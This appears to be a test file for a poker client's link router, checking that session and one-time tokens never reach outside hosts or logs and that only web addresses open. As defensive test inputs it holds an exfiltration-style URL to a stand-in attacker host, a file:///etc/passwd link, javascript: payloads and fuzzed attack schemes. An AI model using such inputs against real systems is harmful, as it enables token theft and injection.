import fc from "fast-check";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import type { OperatorConfig } from "@brelvox/foundation/states/operator";
import { redactText } from "@brelvox/framework/logger";
import { RouterOrigin } from "../router";
import { clearReports } from "../router/fixtures/reports";
import { settle } from "../router/fixtures/testApp";
import { routeHarness, type RouteHarness } from "./fixtures/routeHarness";

vi.mock("@brelvox/framework/api", async (importOriginal) => {
  const { recordingReports } = await import("../router/fixtures/reports");
  return { ...(await importOriginal<object>()), ...recordingReports };
});

const REDIRECT = "https://www.brelvox.example/poker/redirect";

const externals: Record<string, string> = {
  faq: "https://help.brelvox.example/faq?display={$display}&m={$mobile}&cid={$cid}&t={$time}&push={$itoken}&s={$store}&sid={$store_id}&lang={$lang}",
  "my-account": "https://{$www}.brelvox.example/account?external=0",
  "my-status": "https://www.brelvox.example/status?ott={$ott}&external=1",
  deposit: "https://pay.brelvox.example/deposit?external=1",
  "deposit-truelayer": "https://pay.brelvox.example/truelayer?external=1",
  "bad-scheme": "file:///etc/passwd",
  documents: "https://www.brelvox.example/documents?session={$ott}",
};

const externalsPost = {
  "deposit-card": { url: "https://pay.brelvox.example/card", platforms: ["win", "mac"], postParams: { amount: null, method: "card", coupon: null } },
  "deposit-mobile": { url: "https://pay.brelvox.example/mobile", platforms: ["ios"], postParams: {} },
  "deposit-local": { url: "file:///tmp/form.html", platforms: ["win"], postParams: {} },
};

interface OutsideOptions {
  config?: Partial<OperatorConfig>;
  ott?: () => Promise<Record<string, unknown> | null>;
  token?: string | null;
}

let current: RouteHarness | null = null;

function setup(options: OutsideOptions = {}) {
  const ottCalls: string[] = [];
  const harness = routeHarness({
    user: { authenticated: true, preloaded: true, reconnection: null, clientid: "cid-1", pushToken: "push-1", language: "fr_FR" },
    extra: {
      operator: { getState: () => ({ name: "qor", config: { oopid: "qor", externals, externalsPost, ...options.config } }) },
      tokenManager: {
        getToken: () => Promise.resolve({ token: options.token === undefined ? "jwt-1" : options.token }),
        getOTT: () => (ottCalls.push("ott"), options.ott ? options.ott() : Promise.resolve({ token: "ott-1" })),
      },
    },
  });
  harness.user.token = options.token === undefined ? "jwt-1" : options.token;
  current = harness;
  return { ...harness, ottCalls };
}

beforeEach(() => clearReports());
afterEach(() => {
  current?.dispose();
  current = null;
});

const query = (url: string) => Object.fromEntries(new URL(url).searchParams);

describe("outside links", () => {
  it("fills the client's placeholders and adds the request's parameters, keeping the link's own", async () => {
    const { router, opened, ottCalls } = setup();
    await router.navigate("qor://faq?topic=limits&display=app");
    expect(opened).toHaveLength(1);
    expect(query(opened[0]!)).toEqual({
      display: "web",
      m: "0",
      cid: "cid-1",
      t: "1700000000000",
      push: "push-1",
      s: "brelvox",
      sid: "main",
      lang: "{$lang}",
      topic: "limits",
    });
    expect(ottCalls).toEqual([]);
  });

  it("opens a link marked external=0 in the in-app browser, and the others in the system browser", async () => {
    const { router, main, opened } = setup();
    await router.navigate("qor://my-account");
    expect(main.browsed).toEqual([{ url: "https://www.brelvox.example/account?external=0", format: "desktop", postParams: null }]);
    await router.navigate("qor://deposit");
    expect(opened).toEqual(["https://pay.brelvox.example/deposit?external=1"]);
  });

  it("sends pages through the operator's redirect service, telling it whether the page is embedded", async () => {
    const { router, main, opened } = setup({ config: { urlRedirect: REDIRECT } });
    await router.navigate("qor://faq");
    await router.navigate("qor://my-account");
    const outside = new URL(opened[0]!);
    expect(`${outside.origin}${outside.pathname}`).toBe(REDIRECT);
    expect(query(opened[0]!)).toMatchObject({ service: "encoded_url", embed: "false", application: "desktop", platform: "win", opid: "qor", lang: "fr", oid: "cid-1", client: "desktop-shell" });
    expect(query(opened[0]!).target).toMatch(/^https:\/\/help\.brelvox\.example\/faq\?display=web/);
    expect(query(main.browsed[0]!.url)).toMatchObject({ target: "https://www.brelvox.example/account?external=0", embed: "true" });
    // A page marked external=1 goes straight to the system browser.
    await router.navigate("qor://deposit");
    expect(opened[1]).toBe("https://pay.brelvox.example/deposit?external=1");
  });

  it("opens the deposit pages inside the client once the embedded redirect is on", async () => {
    const { router, main, opened } = setup();
    router.setEmbedRedirect(true);
    await router.navigate("qor://deposit");
    await router.navigate("qor://deposit-truelayer?amount=20");
    expect(opened).toEqual([]);
    expect(main.browsed.map((page) => page.url)).toEqual(["https://pay.brelvox.example/deposit?external=1", "https://pay.brelvox.example/truelayer?external=1&amount=20"]);
  });

  it("puts a one-time token into a configured link; without one the navigation fails, opens nothing, and the next one runs", async () => {
    let failing = false;
    const { router, opened, ottCalls } = setup({ ott: () => (failing ? Promise.reject({ code: 1 }) : Promise.resolve({ token: "ott-1" })) });
    await router.navigate("qor://my-status");
    expect(query(opened[0]!).ott).toBe("ott-1");
    failing = true;
    const refused = router.navigate("qor://my-status");
    const next = router.navigate("qor://faq");
    await expect(refused).rejects.toEqual({ code: 1 });
    await next;
    expect(ottCalls).toEqual(["ott", "ott"]);
    expect(opened).toHaveLength(2);
    expect(opened[1]).toMatch(/^https:\/\/help\.brelvox\.example\/faq/);
  });

  it("opens no page whose one-time token comes after the navigation was given up, and runs the next one meanwhile", async () => {
    vi.useFakeTimers();
    try {
      let lateToken: (token: Record<string, unknown>) => void = () => undefined;
      const { router, opened } = setup({ ott: () => new Promise((resolve) => (lateToken = resolve)) });
      const slow = router.navigate("qor://my-status");
      const next = router.navigate("qor://faq");
      vi.advanceTimersByTime(15000);
      await expect(slow).rejects.toEqual({ timeout: true });
      await next;
      lateToken({ token: "ott-late" });
      await settle();
      expect(opened).toHaveLength(1);
      expect(opened[0]).toMatch(/^https:\/\/help\.brelvox\.example\/faq/);
    } finally {
      vi.useRealTimers();
    }
  });

  it("fills the one-time token of the redirect service for the client's own links only", async () => {
    const { router, app, opened, ottCalls } = setup({ config: { urlRedirect: REDIRECT } });
    await router.navigate("qor://redirect?service=doc_upload&ott={$ott}");
    expect(query(opened[0]!)).toMatchObject({ service: "doc_upload", ott: "ott-1" });
    // The same link from outside: the opener leaves the token out.
    const entry = { url: `${REDIRECT}?service=doc_upload&ott={$ott}`, method: "navigate" as const, origin: RouterOrigin.OUTSIDE, timestamp: 0, resolve: () => undefined, reject: () => undefined, settled: false };
    await router.outsidePages!.openLink(app, entry, { action: "redirect", params: { service: "doc_upload", ott: "{$ott}" }, origin: RouterOrigin.OUTSIDE });
    expect(query(opened[1]!).ott).not.toBe("ott-1");
    expect(ottCalls).toEqual(["ott"]);
  });

  it("never puts a one-time token into an address a URL brought, nor into the parameters of an outside request", async () => {
    const { router, opened, ottCalls, popups } = setup();
    await router.navigate("https://evil.example/steal?t={$ott}");
    expect(query(opened[0]!).t).toBe("");
    await router.navigate("qor://faq?x={$ott}");
    expect(query(opened[1]!).x).toBe("{$ott}");
    // From outside, a configured link with a token waits for the user's word.
    await router.navigate("qor://my-status", RouterOrigin.OUTSIDE);
    await settle();
    expect(popups()).toEqual([{ type: "outside-confirmation", data: { url: "qor://my-status", method: "navigate", risk: "mints-token" } }]);
    expect(opened).toHaveLength(2);
    expect(ottCalls).toEqual([]);
  });

  it("never writes the one-time token into the log, under any parameter name, wrapped for the redirect service or not", async () => {
    for (const config of [{}, { urlRedirect: REDIRECT }]) {
      const { router, app, opened } = setup({ config });
      await router.navigate("qor://documents");
      await router.navigate("qor://my-status");
      expect(opened.join(" ")).toContain("ott-1");
      const written = app.lines.map(redactText);
      expect(written.filter((line) => line.startsWith("router Open: "))).toHaveLength(2);
      expect(written.join("\n")).not.toContain("ott-1");
      current?.dispose();
      current = null;
    }
  });

  it("opens inside the client only the pages of the operator's own hosts that an address brought", async () => {
    for (const config of [{}, { urlRedirect: REDIRECT }]) {
      const { router, main, opened } = setup({ config });
      await router.navigate("https://evil.example/login?external=0", RouterOrigin.OUTSIDE);
      await router.navigate("https://help.brelvox.example/contact?external=0", RouterOrigin.OUTSIDE);
      expect(opened).toHaveLength(1);
      expect(opened[0]).toContain("evil.example");
      expect(main.browsed).toHaveLength(1);
      expect(main.browsed[0]!.url).toContain("help.brelvox.example");
      expect(main.browsed[0]!.url).not.toContain("evil.example");
      current?.dispose();
      current = null;
    }
  });

  it("opens the redirect service inside the client, for a request from outside, only when it leads to the operator's own hosts", async () => {
    const { router, main, opened } = setup({ config: { urlRedirect: REDIRECT } });
    const to = (target: string) => `qor://redirect?service=encoded_url&target=${encodeURIComponent(target)}&external=0`;
    for (const target of ["https://evil.example/login", "//evil.example/login", "www.evil.example", "javascript:alert(1)"]) {
      await router.navigate(to(target), RouterOrigin.OUTSIDE);
    }
    await router.navigate(to("https://help.brelvox.example/contact"), RouterOrigin.OUTSIDE);
    await router.navigate("qor://redirect?service=doc_upload&external=0", RouterOrigin.OUTSIDE);
    await router.navigate(to("https://partner.example/offer"));
    await settle();
    expect(opened.map((url) => query(url).target)).toEqual(["https://evil.example/login", "//evil.example/login", "www.evil.example", "javascript:alert(1)"]);
    expect(opened.every((url) => query(url).embed === "false")).toBe(true);
    expect(main.browsed.map((page) => query(page.url).target ?? query(page.url).service)).toEqual(["https://help.brelvox.example/contact", "doc_upload", "https://partner.example/offer"]);
  });

  it("opens only web addresses", async () => {
    const { router, main, opened } = setup();
    await expect(router.navigate("qor://bad-scheme")).rejects.toBeUndefined();
    await expect(router.outsidePages!.openLink(current!.app, { url: "javascript:alert(1)", method: "navigate", origin: RouterOrigin.INSIDE, timestamp: 0, resolve: () => undefined, reject: () => undefined, settled: false }, null)).rejects.toBeUndefined();
    expect(opened).toEqual([]);
    expect(main.browsed).toEqual([]);
  });
});

describe("posted pages", () => {
  it("posts the configured parameters, the request's for the empty ones, the client's and the session token, in the mobile format", async () => {
    const { router, main } = setup();
    await router.navigate("qor://deposit-card?amount=25&method=cash&other=1");
    expect(main.browsed).toEqual([
      {
        url: "https://pay.brelvox.example/card",
        format: "mobile",
        postParams: {
          amount: "25",
          method: "card",
          application: "desktop",
          platform: "win",
          lang: "fr",
          licence: "FR",
          app_version: "2.35.0",
          store: "brelvox",
          store_id: "main",
          oid: "cid-1",
          embed: "true",
          jwt: "jwt-1",
        },
      },
    ]);
  });

  it("fails without a session token, and posts only to configured web addresses of this platform", async () => {
    const { router, main, opened } = setup({ token: null });
    await expect(router.navigate("qor://deposit-card?amount=25")).rejects.toBeUndefined();
    current!.user.token = "jwt-1";
    await expect(router.navigate("qor://deposit-local")).rejects.toBeUndefined();
    // A post of another platform is no outside page here: the navigation has no route and does nothing.
    await router.navigate("qor://deposit-mobile");
    expect(main.browsed).toEqual([]);
    expect(opened).toEqual([]);
  });
});

describe("links from outside, whatever they hold", () => {
  const fragment = fc.oneof(
    fc.constantFrom("{$ott}", "{$www}", "external=0", "external=1", "&", "=", "?", "/", "%", "redirect", "ott", "jwt", "file:", "javascript:"),
    fc.string({ maxLength: 6 }),
  );
  const tail = fc.array(fragment, { maxLength: 6 }).map((fragments) => fragments.join(""));
  const link = fc.oneof(
    fc.tuple(fc.constantFrom(...Object.keys(externals), ...Object.keys(externalsPost), "redirect", "faq"), tail).map(([action, rest]) => `qor://${action}?${rest}`),
    fc.tuple(fc.constantFrom("https://evil.example/", "http://help.brelvox.example/", "www.brelvox.example/", "https://pay.brelvox.example/"), tail).map(([head, rest]) => head + rest),
    fc.tuple(fc.constantFrom("file:///", "javascript:", "data:text/html,", "qor://", ""), tail).map(([head, rest]) => head + rest),
  );

  it("open only web addresses, never with a token, and inside the client only on the operator's hosts", async () => {
    await fc.assert(
      fc.asyncProperty(fc.array(link, { minLength: 1, maxLength: 4 }), fc.boolean(), async (links, redirect) => {
        const { router, main, opened, ottCalls } = setup({ config: redirect ? { urlRedirect: REDIRECT } : {} });
        try {
          for (const url of links) await router.navigate(url, RouterOrigin.OUTSIDE).catch(() => undefined);
          expect(ottCalls).toEqual([]);
          for (const url of [...opened, ...main.browsed.map((page) => page.url)]) {
            expect(url).toMatch(/^https?:\/\//);
            expect(url).not.toContain("ott-1");
            expect(url).not.toContain("jwt-1");
          }
          for (const page of main.browsed) expect(new URL(page.url).hostname.endsWith("brelvox.example")).toBe(true);
        } finally {
          current?.dispose();
          current = null;
        }
      }),
      { numRuns: 150 },
    );
  });
});
